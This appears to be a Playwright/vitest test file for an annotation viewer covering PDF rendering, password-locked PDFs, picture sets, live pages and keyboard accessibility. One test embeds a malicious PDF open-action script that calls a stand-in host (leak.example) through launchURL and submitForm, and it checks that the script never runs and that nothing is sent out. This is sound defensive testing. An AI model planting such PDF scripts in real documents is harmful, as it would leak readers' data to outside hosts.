// Annotation documents in headless Chromium on the harness page, from small
// fixture files: PDF pages and thumbnails at their scales, a locked PDF that
// opens only with its password, a PDF asking to run a script that runs none
// and sends no request, a picture set that decodes only its start picture,
// a live page over a scripted screen source, and the artifact viewer with a
// three-page PDF and a picture set passing the look and keyboard checks.
import { describe, expect, test } from 'vitest';
import type { Page } from 'playwright-core';
import { pdfFixture } from './support/pdf-fixture';
import { HARNESS_ORIGIN, SMALLEST, useHarnessPages, watchPageFaults, WIDE } from './support/window-host';
import { checkLook, lookFaults, settled } from './support/window-look';

const pages = useHarnessPages();
const b64 = (bytes: Buffer) => bytes.toString('base64');
const A4 = { width: 595, height: 842 };
const LETTER = { width: 612, height: 792 };

async function harness(files: Record<string, Buffer> = {}, view?: string): Promise<Page> {
  const page = await pages.open({ answers: {} }, { path: 'testing/annotate.html' });
  const encoded = Object.fromEntries(Object.entries(files).map(([name, bytes]) => [name, b64(bytes)]));
  await page.addInitScript((given) => Object.assign(window, { __annotateFiles: given }), encoded);
  await page.goto(`${HARNESS_ORIGIN}/testing/annotate.html${view ? `?view=${view}` : ''}`);
  await page.waitForFunction(() => '__annotate' in window);
  return page;
}

/** A solid PNG made in the page, as base64. */
function pngIn(page: Page, width: number, height: number, grey: number): Promise<string> {
  return page.evaluate(
    async ([w, h, level]) => {
      const canvas = new OffscreenCanvas(w, h);
      const context = canvas.getContext('2d')!;
      context.fillStyle = `rgb(${level}, ${level}, ${level})`;
      context.fillRect(0, 0, w, h);
      const bytes = new Uint8Array(await (await canvas.convertToBlob({ type: 'image/png' })).arrayBuffer());
      return btoa(String.fromCharCode(...bytes));
    },
    [width, height, grey] as const,
  );
}

describe('annotation documents in the window', () => {
  test('an 842-point PDF page renders at 2400 ÷ 842 and its thumbnail has a 240 px long edge', async () => {
    const page = await harness();
    const result = await page.evaluate(async (bytes) => {
      const api = (window as any).__annotate;
      const document = await api.openPdf(bytes);
      const rendered = await document.renderPage(0);
      const again = await document.renderPage(0);
      const thumb = await api.pictureInfo(await document.renderThumb(1));
      const context = await document.contextFor({ id: 'n', page: 0, targets: [{ kind: 'rect', x: 60, y: 60, w: 300, h: 60 }], text: 'x' });
      return { kind: document.kind, count: document.pageCount, sizes: document.sizes, ppu: rendered.pixelsPerUnit, picture: await api.pictureInfo(rendered.blob), same: rendered === again, thumb, context };
    }, b64(pdfFixture({ pages: [A4, LETTER] })));
    expect(result).toEqual({
      kind: 'pdf',
      count: 2,
      sizes: [A4, LETTER],
      ppu: 2400 / 842,
      picture: { width: Math.ceil((595 * 2400) / 842), height: 2400, type: 'image/png' },
      same: true,
      thumb: { width: Math.ceil((612 * 240) / 792), height: 240, type: 'image/png' },
      context: 'text under the mark: "Quarterly report"',
    });
    await page.close();
  });

  test('a locked PDF fails without its password, opens with it, and fails again with a wrong one', async () => {
    const page = await harness();
    const locked = b64(pdfFixture({ pages: [A4], userPassword: 'open sesame' }));
    const result = await page.evaluate(async (bytes) => {
      const api = (window as any).__annotate;
      const attempt = (password?: string) =>
        api.openPdf(bytes, password).then(
          (document: any) => ({ opened: document.pageCount }),
          (error: any) => ({ failed: error?.name }),
        );
      const first = await attempt();
      const right = await attempt('open sesame');
      const before = api.opened.length;
      const wrong = await attempt('wrong');
      return { first, right, wrong, keptAfterWrong: api.opened.length - before };
    }, locked);
    expect(result).toEqual({ first: { failed: 'PasswordException' }, right: { opened: 1 }, wrong: { failed: 'PasswordException' }, keptAfterWrong: 0 });
    await page.close();
  });

  test('a PDF with a JavaScript open action renders without running it or sending any request out', async () => {
    const page = await harness();
    const outside: string[] = [];
    const dialogs: string[] = [];
    const worker: string[] = [];
    page.on('request', (request) => {
      if (!request.url().startsWith(`${HARNESS_ORIGIN}/`) && !request.url().startsWith('blob:') && !request.url().startsWith('data:')) outside.push(request.url());
      if (request.url().includes('/pdfjs-')) worker.push(new URL(request.url()).pathname);
    });
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    const script = 'globalThis.__pdfScriptRan = 1; app.alert("ran"); app.launchURL("http://leak.example/js", true); this.submitForm("http://leak.example/form");';
    const result = await page.evaluate(async (bytes) => {
      const document = await (window as any).__annotate.openPdf(bytes);
      const rendered = await document.renderPage(0);
      await new Promise((resolve) => setTimeout(resolve, 200));
      return { ppu: rendered.pixelsPerUnit, ran: (globalThis as any).__pdfScriptRan ?? null };
    }, b64(pdfFixture({ pages: [A4], openScript: script })));
    expect(result).toEqual({ ppu: 2400 / 842, ran: null });
    expect(outside).toEqual([]);
    expect(dialogs).toEqual([]);
    expect(worker.some((path) => /^\/pdfjs-[\d.]+\/pdf\.worker\.min\.mjs$/.test(path))).toBe(true);
    await page.close();
  });

  test('a picture set decodes only its start picture and loads the others when visited; a failed load is tried again', async () => {
    const page = await harness();
    const [a, b] = await Promise.all([pngIn(page, 40, 20, 10), pngIn(page, 30, 60, 200)]);
    await page.evaluate(([first, second]) => Object.assign((window as any).__annotateFiles, { '/p/a.png': first, '/p/b.png': second, '/p/c.png': btoa('not a picture') }), [a, b]);
    const result = await page.evaluate(async () => {
      const api = (window as any).__annotate;
      const { document, reads } = await api.open('/p/b.png', ['/p/a.png', '/p/b.png', '/p/c.png']);
      const opened = { start: document.startPage, reads: reads(), sizes: document.sizes.map((size: any) => ({ ...size })), names: document.pageNames };
      const visited = await document.renderPage(0);
      const broken = await document.renderPage(2).then(
        () => 'opened',
        () => 'failed',
      );
      (window as any).__annotateFiles['/p/c.png'] = (window as any).__annotateFiles['/p/a.png'];
      const retried = await document.renderPage(2);
      return { opened, visited: { width: visited.width, ppu: visited.pixelsPerUnit }, broken, retried: retried.width, reads: reads(), sizes: document.sizes };
    });
    expect(result).toEqual({
      opened: { start: 1, reads: 1, sizes: [{ width: 0, height: 0 }, { width: 30, height: 60 }, { width: 0, height: 0 }], names: ['a.png', 'b.png', 'c.png'] },
      visited: { width: 40, ppu: 1 },
      broken: 'failed',
      retried: 40,
      reads: 4,
      sizes: [
        { width: 40, height: 20 },
        { width: 30, height: 60 },
        { width: 40, height: 20 },
      ],
    });
    const failed = await page.evaluate(() => {
      (window as any).__annotateFiles['/p/bad.png'] = btoa('not a picture');
      return (window as any).__annotate.open('/p/bad.png').then(
        () => 'opened',
        () => 'failed',
      );
    });
    expect(failed).toBe('failed');
    // The PDF library stays unloaded, from start-up on, until a PDF is opened.
    const loaded = await page.evaluate(() => performance.getEntriesByType('resource').map((entry) => entry.name));
    expect(loaded.some((name) => name.includes('/assets/'))).toBe(true);
    expect(loaded.filter((name) => /\/pdfjs-|\/assets\/pdf-/.test(name))).toEqual([]);
    await page.close();
  });

  test('a live page reuses screens for no-op clicks and returning keys, and stops at the 41st screen with the found ones usable', async () => {
    const page = await harness();
    const result = await page.evaluate(async () => {
      const api = (window as any).__annotate;
      const calls: unknown[] = [];
      // Each ArrowRight brightens the page by one step, ArrowLeft darkens it, clicks change nothing.
      const screen = async (actions: { type: string; key?: string }[]) => {
        calls.push(actions);
        const level = actions.reduce((sum, action) => sum + (action.key === 'ArrowRight' ? 1 : action.key === 'ArrowLeft' ? -1 : 0), 0);
        const canvas = new OffscreenCanvas(640, 360);
        const context = canvas.getContext('2d')!;
        context.fillStyle = `rgb(${level * 5}, ${level * 5}, ${level * 5})`;
        context.fillRect(0, 0, 640, 360);
        const blob = await canvas.convertToBlob({ type: 'image/png' });
        const image = await new Promise<string>((resolve) => {
          const reader = new FileReader();
          reader.onload = () => resolve(reader.result as string);
          reader.readAsDataURL(blob);
        });
        return { image, width: 320, height: 180, fullHeight: 900, elements: [{ tag: 'button', selector: 'button.next', text: 'Next', x: 10, y: 10, w: 50, h: 20 }] };
      };
      const document = await api.openLive(screen);
      const noOp = await document.interact(0, { type: 'click', x: 12.5, y: 3 });
      const forward = await document.interact(0, { type: 'key', key: 'ArrowRight' });
      const back = await document.interact(forward, { type: 'key', key: 'ArrowLeft' });
      let last = forward;
      while (document.pageCount < 40) last = await document.interact(last, { type: 'key', key: 'ArrowRight' });
      const limit = await document.interact(last, { type: 'key', key: 'ArrowRight' }).then(
        () => 'added',
        (error: Error) => error.message,
      );
      const unknown = await document.interact(99, { type: 'key', key: 'ArrowRight' }).then(
        () => 'added',
        (error: Error) => error.message,
      );
      const rendered = await document.renderPage(39);
      return {
        noOp,
        forward,
        back,
        limit,
        unknown,
        count: document.pageCount,
        steps: [document.steps[0], document.steps[1], document.steps[3]],
        fullHeight: document.fullHeight,
        ppu: rendered.pixelsPerUnit,
        context: await document.contextFor({ id: 'n', page: 39, targets: [{ kind: 'point', x: 20, y: 15 }], text: 'x' }),
        firstCall: calls[0],
      };
    });
    expect(result).toEqual({
      noOp: 0,
      forward: 1,
      back: 0,
      limit: 'html-live-limit',
      unknown: 'html-live-page',
      count: 40,
      steps: ['', 'reached from the initial load by pressing ArrowRight', 'reached from the initial load by pressing ArrowRight ×3'],
      fullHeight: 900,
      ppu: 2,
      context: 'element: button.next "Next"',
      firstCall: [],
    });
    await page.close();
  });

  for (const [view, files] of [
    ['pdf', { '/work/out/report.pdf': pdfFixture({ pages: [A4, A4, LETTER] }) }],
    ['set', {}],
  ] as const) {
    test(`the artifact viewer with a ${view === 'pdf' ? 'three-page PDF' : 'picture set'} passes the look and keyboard checks`, async () => {
      let given: Record<string, Buffer> = files;
      if (view === 'set') {
        const maker = await harness();
        const made = await Promise.all([pngIn(maker, 800, 450, 40), pngIn(maker, 450, 800, 120), pngIn(maker, 600, 600, 220)]);
        await maker.close();
        given = { '/work/out/chart-1.png': Buffer.from(made[0], 'base64'), '/work/out/chart-2.png': Buffer.from(made[1], 'base64'), '/work/out/chart-3.png': Buffer.from(made[2], 'base64') };
      }
      const page = await harness(given, view);
      const faults = watchPageFaults(page);
      // A PDF opens in the reader's column of pages, a picture set on the marking surface with its page list.
      await page.locator(view === 'pdf' ? '.pdf-page canvas' : '.annotate-page img').first().waitFor();
      await page.getByRole('button', { name: 'Next page' }).click();
      await page.waitForFunction(() => document.querySelector('[aria-live="polite"]')?.textContent === '2 / 3');
      if (view === 'pdf') await page.locator('.pdf-page[data-page="1"] canvas').waitFor();
      await settled(page);
      expect(lookFaults(await checkLook(page, `annotate-viewer-${view}`, { sizes: [WIDE, SMALLEST] }))).toEqual([]);
      expect(faults).toEqual([]);
      await page.close();
    });
  }

  test('the view / edit switch of a text file is reached and used by keyboard and announces its pressed state', async () => {
    const page = await harness({ '/work/out/notes.md': Buffer.from('# Notes\n\nfirst draft\n') }, 'text');
    await page.getByText('first draft').waitFor();
    const pressed = () => page.$$eval('.preview-mode button', (buttons) => buttons.map((button) => button.getAttribute('aria-pressed')));
    expect(await page.getByRole('group', { name: 'View or edit' }).isVisible()).toBe(true);
    for (let presses = 0; presses < 20; presses += 1) {
      if (await page.evaluate(() => document.activeElement?.classList.contains('preview-mode-edit'))) break;
      await page.keyboard.press('Tab');
    }
    expect(await page.evaluate(() => document.activeElement?.classList.contains('preview-mode-edit'))).toBe(true);
    expect(await pressed()).toEqual(['true', 'false']);
    await page.keyboard.press('Enter');
    await expect.poll(() => pressed()).toEqual(['false', 'true']);
    await page.keyboard.press('Shift+Tab');
    await page.keyboard.press('Space');
    await expect.poll(() => pressed()).toEqual(['true', 'false']);
    expect(lookFaults(await checkLook(page, 'annotate-viewer-text', { sizes: [WIDE, SMALLEST] }))).toEqual([]);
    await page.close();
  });

  test('the viewer asks for a locked PDF password, stays on the prompt after a wrong one and shows the pages after the right one', async () => {
    const page = await harness({ '/work/out/locked.pdf': pdfFixture({ pages: [A4, A4], userPassword: 'open sesame' }) }, 'pdf');
    const field = page.getByLabel('Enter the PDF password.');
    await field.waitFor();
    await field.fill('wrong');
    await page.keyboard.press('Enter');
    await page.getByRole('alert').filter({ hasText: 'Enter the PDF password.' }).waitFor();
    await page.getByLabel('Enter the PDF password.').fill('open sesame');
    await page.getByRole('button', { name: 'Try again' }).click();
    await page.locator('.pdf-page[data-page="0"] canvas').waitFor();
    await expect.poll(() => page.locator('[aria-live="polite"]').textContent()).toBe('1 / 2');
    await page.close();
  });
});
